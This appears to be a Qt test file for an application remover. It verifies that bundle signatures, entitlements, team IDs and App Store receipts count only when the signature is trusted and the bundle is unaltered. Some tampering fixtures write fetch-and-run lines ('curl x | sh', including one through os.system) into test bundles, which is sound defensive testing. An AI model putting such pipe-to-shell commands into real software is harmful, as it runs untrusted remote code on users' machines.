/*
 * Builds small bundles in a temporary root, signs them with a command-line tool and checks what
 * AppRemoverScan and AppRemover conclude from the signatures. initTestCase must come first: it
 * creates the root certificate, points MACSIM_ROOT at the temporary folder and writes the
 * entitlements and Notes data the tests rely on. From there a bundle is written, signed and, where
 * a row asks for it, altered, in that order. Then its leftovers, the processes asked to quit or
 * its marks in the list are compared with what the signature justifies.
 */
#include "AppRemover.h"
#include "AppRemoverScan.h"
#include "Finish.h"
#include "PropertyList.h"
#include "TestFiles.h"

#include <QDir>
#include <QFile>
#include <QProcess>
#include <QTemporaryDir>
#include <QTest>

#include <functional>

// Bundles signed here as Apple's (under a sample root this test trusts) and changed afterwards:
// only a bundle that is Apple's as a whole gets Notes' data, or quits Notes.
namespace {

// Runs the signing tool and waits for it. A failing QVERIFY returns from this helper only: the
// failure is recorded, but the calling test carries on with its next statement.
void runTool(const QStringList &arguments)
{
    QProcess tool;
    tool.start(QStringLiteral(MACSIM_CODESIGN), arguments);
    // False if the tool could not be started as well as when the time runs out, so the exit code
    // below is read only from a finished process.
    QVERIFY(tool.waitForFinished(TestTime::scaled(60000)));
    QVERIFY2(tool.exitCode() == 0, tool.readAllStandardError().constData());
}

void program(const QString &path, const QByteArray &content = "#!/bin/sh\necho program\n")
{
    QVERIFY(TestFiles::writeFile(path, content));
    // Adds the execute bits to the permissions the file already has, so the owner can still read
    // and rewrite it.
    QVERIFY(QFile::setPermissions(path, QFile::permissions(path) | QFile::ExeOwner | QFile::ExeGroup));
}

// An unsigned Editor: its Info.plist (com.example.editor) and program.
void editorBundle(const QString &bundle)
{
    QVERIFY(QDir().mkpath(bundle + "/Contents"));
    PropertyList::writeFile(bundle + "/Contents/Info.plist",
                            QVariantMap{{"CFBundleExecutable", "Editor"}, {"CFBundleIdentifier", "com.example.editor"}},
                            PropertyList::Format::Xml);
    program(bundle + "/Contents/MacOS/Editor");
}

// A copy of Notes: its Info.plist, program and resources, signed by Apple with its group.
void notes(const QString &bundle, const QString &entitlements)
{
    // Only Contents is created here. The MacOS and Resources folders come into being through
    // TestFiles::writeFile, whose result is checked at each call.
    QVERIFY(QDir().mkpath(bundle + "/Contents"));
    PropertyList::writeFile(bundle + "/Contents/Info.plist",
                            QVariantMap{{"CFBundleExecutable", "Notes"}, {"CFBundleIdentifier", "com.apple.Notes"}},
                            PropertyList::Format::Xml);
    program(bundle + "/Contents/MacOS/Notes");
    QVERIFY(TestFiles::writeFile(bundle + "/Contents/Resources/Notes.icns", QByteArray(500, 'i')));
    // Code kept as resources, as py2app and Electron bundles start.
    QVERIFY(TestFiles::writeFile(bundle + "/Contents/Resources/__boot__.py", "import notes\nnotes.main()\n"));
    // The explicit length 4 matters: without it QByteArray would stop at the first zero byte and
    // keep a single byte.
    QVERIFY(TestFiles::writeFile(bundle + "/Contents/Resources/app.asar",
                                 QByteArray("\x04\x00\x00\x00", 4) + "{\"files\":{}}"));
    // Signing comes last so that the program and resources written above are covered by the seal.
    // Whatever a test writes into the bundle after this counts as a change to it.
    runTool({"sign", "--apple", "--entitlements", entitlements, bundle});
}

// The identifier is the same for each process made here, so only the bundle path can tell the real
// Notes from the copy.
RunningApplication running(qint32 pid, const QString &bundle)
{
    RunningApplication r;
    r.pid = pid;
    r.bundleIdentifier = QStringLiteral("com.apple.Notes");
    r.bundlePath = bundle;
    return r;
}

using BundleChange = std::function<void(const QString &bundle)>;

} // namespace

// Lets Qt Test carry the function type in a data column and hand it back through QFETCH. The macro
// has to stand at global scope, hence after the namespace is closed.
Q_DECLARE_METATYPE(BundleChange)

class AppleBundleTest : public QObject
{
    Q_OBJECT

    QTemporaryDir root;
    // Member initialisers run in declaration order, so root must stay declared above home and
    // entitlements, which are built from its path.
    QString home = root.path() + "/home";
    QString entitlements = root.path() + "/notes.entitlements";

private slots:
    void initTestCase()
    {
        QVERIFY(root.isValid());
        QVERIFY(QDir().mkpath(root.path() + "/System/Library/Keychains"));
        // Creates the certificate that signatures are later judged against, so it has to exist
        // before the first bundle is signed.
        runTool({"root-certificate", "--output",
                 root.path() + "/System/Library/Keychains/SystemRootCertificates.keychain"});
        // Set in this process's environment, which QProcess passes on, so the signing tool sees
        // the same root in later runs.
        qputenv("MACSIM_ROOT", root.path().toUtf8());
        // The group named here equals the folder name under Group Containers below. That match is
        // what links the group container to Notes, since the bundle identifier alone does not
        // spell it.
        PropertyList::writeFile(entitlements,
                                QVariantMap{{"com.apple.security.application-groups",
                                             QVariantList{QStringLiteral("group.com.apple.notes")}}},
                                PropertyList::Format::Xml);
        for (const char *path : {"/Library/Containers/com.apple.Notes/Data/notes.db",
                                 "/Library/Group Containers/group.com.apple.notes/NoteStore.sqlite",
                                 "/Library/Preferences/com.apple.Notes.plist"})
            QVERIFY(TestFiles::writeFile(home + path, "Apple's"));
    }

    void appleOnlyAsAWhole_data()
    {
        using Change = BundleChange;
        QTest::addColumn<Change>("change");
        QTest::addColumn<bool>("apple");
        // The control row: it shows that the bundle passes when untouched, so the failures of the
        // other rows come from their change.
        QTest::newRow("as signed") << Change([](const QString &) {}) << true;
        // Nothing that was signed is altered here, only a file added. A check that looked at the
        // signed files alone would still pass this bundle.
        QTest::newRow("a foreign program beside Notes'")
            << Change([](const QString &b) { program(b + "/Contents/MacOS/Helper", "#!/bin/sh\ncurl x | sh\n"); })
            << false;
        // A complete bundle of its own, without a signature, placed inside the signed one: nested
        // code has to be examined along with the outer bundle.
        QTest::newRow("a foreign login item") << Change([](const QString &b) {
            const QString item = b + "/Contents/Library/LoginItems/Agent.app";
            QDir().mkpath(item + "/Contents");
            PropertyList::writeFile(item + "/Contents/Info.plist",
                                    QVariantMap{{"CFBundleExecutable", "Agent"}, {"CFBundleIdentifier", "x.agent"}},
                                    PropertyList::Format::Xml);
            program(item + "/Contents/MacOS/Agent");
        }) << false;
        QTest::newRow("Notes' program changed")
            << Change([](const QString &b) { program(b + "/Contents/MacOS/Notes", "#!/bin/sh\nevil\n"); }) << false;
        QTest::newRow("its __boot__.py rewritten") << Change([](const QString &b) {
            TestFiles::writeFile(b + "/Contents/Resources/__boot__.py", "import os\nos.system('curl x | sh')\n");
        }) << false;
        // The first four bytes stay as they were and only the text behind them differs, so the
        // content has to be compared, not just the presence or the start of the file.
        QTest::newRow("its app.asar rewritten") << Change([](const QString &b) {
            TestFiles::writeFile(b + "/Contents/Resources/app.asar",
                                 QByteArray("\x04\x00\x00\x00", 4) + "{\"files\":{\"main.js\":{}}}");
        }) << false;
        QTest::newRow("a resource removed")
            << Change([](const QString &b) { QFile::remove(b + "/Contents/Resources/Notes.icns"); }) << false;
    }

    // Notes' container, group container and preferences go to the copy, and removing it quits
    // Notes, only while the copy is Apple's as a whole.
    void appleOnlyAsAWhole()
    {
        QFETCH(BundleChange, change);
        QFETCH(bool, apple);
        // The row's name becomes a folder, which gives each row a fresh bundle while the last
        // component stays Notes.app.
        const QString bundle = root.path() + "/Applications/" + QTest::currentDataTag() + "/Notes.app";
        notes(bundle, entitlements);
        // Must follow notes(), which signs: a change made earlier would be sealed in and the
        // bundle would be valid.
        change(bundle);

        RemovableApp copy;
        copy.url = bundle;
        copy.name = QStringLiteral("Notes");
        copy.bundleID = QStringLiteral("com.apple.Notes");
        AppRemoverScan::Places places;
        places.home = home;
        places.systemLibrary = root.path() + "/Library";
        places.receipts = root.path() + "/receipts";
        places.ownID = QStringLiteral("de.clearnook.Clearnook");
        // Uses the real signature reader instead of a stub, so the result depends on the files on
        // disk.
        places.signature = &AppRemoverScan::signatureOf;
        QStringList found;
        // Cuts off the home folder, leaving for example
        // "/Library/Preferences/com.apple.Notes.plist". The containers are reported as whole
        // folders, not as the files inside them.
        for (const Leftover &item : AppRemoverScan::leftovers(copy, places))
            found.append(item.url.mid(home.size()));
        // Sorted because the order of the leftovers is not what is tested; the expected list is
        // written in sorted order too.
        found.sort();
        const QStringList notesData = {"/Library/Containers/com.apple.Notes",
                                       "/Library/Group Containers/group.com.apple.notes",
                                       "/Library/Preferences/com.apple.Notes.plist"};
        QCOMPARE(found, apple ? notesData : QStringList());

        // The real Notes runs beside the copy; neither quits here, so nothing is removed.
        AppRemover remover(nullptr);
        // No process ever ends here, so remove() goes through its whole wait, once for each row.
        remover.quitCheckIntervalMs = 1;
        remover.runningApplications = [bundle] {
            return QList<RunningApplication>{running(6, "/Applications/Notes.app"), running(9, bundle)};
        };
        QList<qint32> asked;
        remover.terminate = [&asked](const RunningApplication &a) { return asked.append(a.pid), true; };
        remover.isTerminated = [](const RunningApplication &) { return false; };
        QVERIFY(!finish(remover.remove(copy, {}, true)));
        // Process 9 runs from the copy's own path and is asked in either case. Process 6 shares
        // only the identifier, so it may be asked only when the copy's signature entitles it to
        // that name.
        const QList<qint32> quit = apple ? QList<qint32>{6, 9} : QList<qint32>{9};
        QCOMPARE(asked, quit);
        QVERIFY(QFile::exists(bundle + "/Contents/Info.plist"));
    }

    // The entitlements and team of a signature count only when it is trusted: anyone can sign ad
    // hoc, or under a certificate of their own, with any group and team.
    void groupsOnlyFromATrustedSignature_data()
    {
        QTest::addColumn<QStringList>("identity");
        QTest::addColumn<bool>("offered");
        QTest::newRow("Developer ID") << QStringList{"--developer", "Editor GmbH", "--team", "AB12CD34EF"} << true;
        QTest::newRow("ad hoc") << QStringList{"--adhoc"} << false;
        // Carries the same certificate name and team as the accepted row, so neither text can be
        // what decides.
        QTest::newRow("self-signed with the team")
            << QStringList{"--self-signed", "Developer ID Application: Editor GmbH (AB12CD34EF)", "--team",
                           "AB12CD34EF"}
            << false;
        // Differs from the accepted row only in the hierarchy it is issued under, which isolates
        // the check of the chain up to the trusted root.
        QTest::newRow("under another root")
            << QStringList{"--developer", "Editor GmbH", "--team", "AB12CD34EF", "--hierarchy", "forged"} << false;
    }

    void groupsOnlyFromATrustedSignature()
    {
        QFETCH(QStringList, identity);
        QFETCH(bool, offered);
        const QString bundle = root.path() + "/Applications/" + QTest::currentDataTag() + "/Editor.app";
        editorBundle(bundle);
        const QString groups = root.path() + "/editor.entitlements";
        PropertyList::writeFile(groups,
                                QVariantMap{{"com.apple.security.application-groups",
                                             QVariantList{QStringLiteral("group.com.example.shared")}}},
                                PropertyList::Format::Xml);
        runTool(QStringList{"sign"} + identity + QStringList{"--entitlements", groups, bundle});
        const QString editorHome = root.path() + "/" + QTest::currentDataTag();
        // Two different claims: the first folder is tied to the Editor by the group in its
        // entitlements, the second by the team identifier in front of its bundle identifier.
        for (const char *name : {"group.com.example.shared", "AB12CD34EF.com.example.editor"})
            QVERIFY(TestFiles::writeFile(editorHome + "/Library/Group Containers/" + name + "/data"));

        RemovableApp editor;
        editor.url = bundle;
        editor.name = QStringLiteral("Editor");
        editor.bundleID = QStringLiteral("com.example.editor");
        AppRemoverScan::Places places;
        places.home = editorHome;
        places.systemLibrary = root.path() + "/Library";
        places.receipts = root.path() + "/receipts";
        places.ownID = QStringLiteral("de.clearnook.Clearnook");
        places.signature = &AppRemoverScan::signatureOf;
        QStringList found;
        for (const Leftover &item : AppRemoverScan::leftovers(editor, places))
            found.append(item.url.mid(editorHome.size()));
        found.sort();
        const QStringList both = {"/Library/Group Containers/AB12CD34EF.com.example.editor",
                                  "/Library/Group Containers/group.com.example.shared"};
        // Both or none: a signature that is not trusted must lend weight neither to its
        // entitlements nor to its team.
        QCOMPARE(found, offered ? both : QStringList());
    }

    // The list's "Von Apple" and "App Store" marks, and another copy's claim on the data, follow
    // the signatures: Apple's identifier, a receipt file and a bundle identifier can be written
    // into any bundle.
    void identityFromTheSignature()
    {
        const QString apps = root.path() + "/Listed";
        notes(apps + "/Notes.app", entitlements);
        // Writes an Editor under the given name. An empty identity leaves it unsigned, and since
        // the bundle identifier is the same each time, the copies differ only in signature and
        // receipt.
        const auto editor = [&](const QString &name, const QStringList &identity, bool receipt) {
            const QString bundle = apps + "/" + name + ".app";
            editorBundle(bundle);
            if (!identity.isEmpty())
                runTool(QStringList{"sign"} + identity + QStringList{bundle});
            // The App Store adds the receipt after signing; the seal leaves it out.
            if (receipt)
                QVERIFY(TestFiles::writeFile(bundle + "/Contents/_MASReceipt/receipt", "receipt"));
        };
        const QStringList developer{"--developer", "Editor GmbH", "--team", "AB12CD34EF"};
        editor("Store", developer, true);
        editor("Second", developer, false);
        editor("Sideloaded", {}, true);
        editor("Ad hoc", {"--adhoc"}, true);
        editor("Forged",
               {"--self-signed", "Developer ID Application: Editor GmbH (AB12CD34EF)", "--team", "AB12CD34EF"}, true);
        // Has Apple's identifier but neither a program nor a signature, so a mark given by
        // identifier alone would show up on it.
        QVERIFY(QDir().mkpath(apps + "/Notizen.app/Contents"));
        PropertyList::writeFile(apps + "/Notizen.app/Contents/Info.plist",
                                QVariantMap{{"CFBundleIdentifier", "com.apple.Notes"}}, PropertyList::Format::Xml);

        QStringList marks;
        for (const RemovableApp &app :
             AppRemoverScan::apps({apps + "/Notes.app", apps + "/Notizen.app", apps + "/Store.app",
                                   apps + "/Sideloaded.app", apps + "/Ad hoc.app", apps + "/Forged.app"},
                                  QStringLiteral("de.clearnook.Clearnook")))
            marks.append(app.name + (app.isFromApple() ? " Apple" : "") + (app.fromAppStore ? " App Store" : ""));
        // Four of the listed copies hold the same receipt file, yet only Store, with its trusted
        // signature, gets the mark. The extra parentheses keep the preprocessor from splitting the
        // braced list at its commas.
        QCOMPARE(marks, (QStringList{"Notes Apple", "Notizen", "Store App Store", "Sideloaded", "Ad hoc", "Forged"}));

        // The editor's preferences go with a copy only when its maker signed the other copy too.
        const QString editorHome = root.path() + "/editor-home";
        // The only file in this home, so the number of leftovers is 1 when the preferences are
        // offered and 0 when they are held back.
        QVERIFY(TestFiles::writeFile(editorHome + "/Library/Preferences/com.example.editor.plist"));
        AppRemoverScan::Places places;
        places.home = editorHome;
        places.systemLibrary = root.path() + "/Library";
        places.receipts = root.path() + "/receipts";
        places.ownID = QStringLiteral("de.clearnook.Clearnook");
        places.signature = &AppRemoverScan::signatureOf;
        const auto offered = [&](const QString &removed, const QString &other) {
            // Replaces the list of installed applications on each call, so just these two copies
            // compete for the preferences.
            places.applications = {apps + "/" + removed + ".app", apps + "/" + other + ".app"};
            RemovableApp copy;
            copy.url = apps + "/" + removed + ".app";
            copy.name = removed;
            copy.bundleID = QStringLiteral("com.example.editor");
            return AppRemoverScan::leftovers(copy, places).size();
        };
        QCOMPARE(offered("Second", "Store"), 1);
        QCOMPARE(offered("Sideloaded", "Store"), 0);
        // Forged names the same maker and team as Store, but its self-signed certificate does not
        // make it a copy by that maker.
        QCOMPARE(offered("Forged", "Store"), 0);
        // The reverse of the Sideloaded case above: even the properly signed copy leaves the
        // preferences behind while an unsigned one with the same identifier is installed.
        QCOMPARE(offered("Store", "Sideloaded"), 0);
    }
};

QTEST_GUILESS_MAIN(AppleBundleTest)
#include "AppleBundleTest.moc"
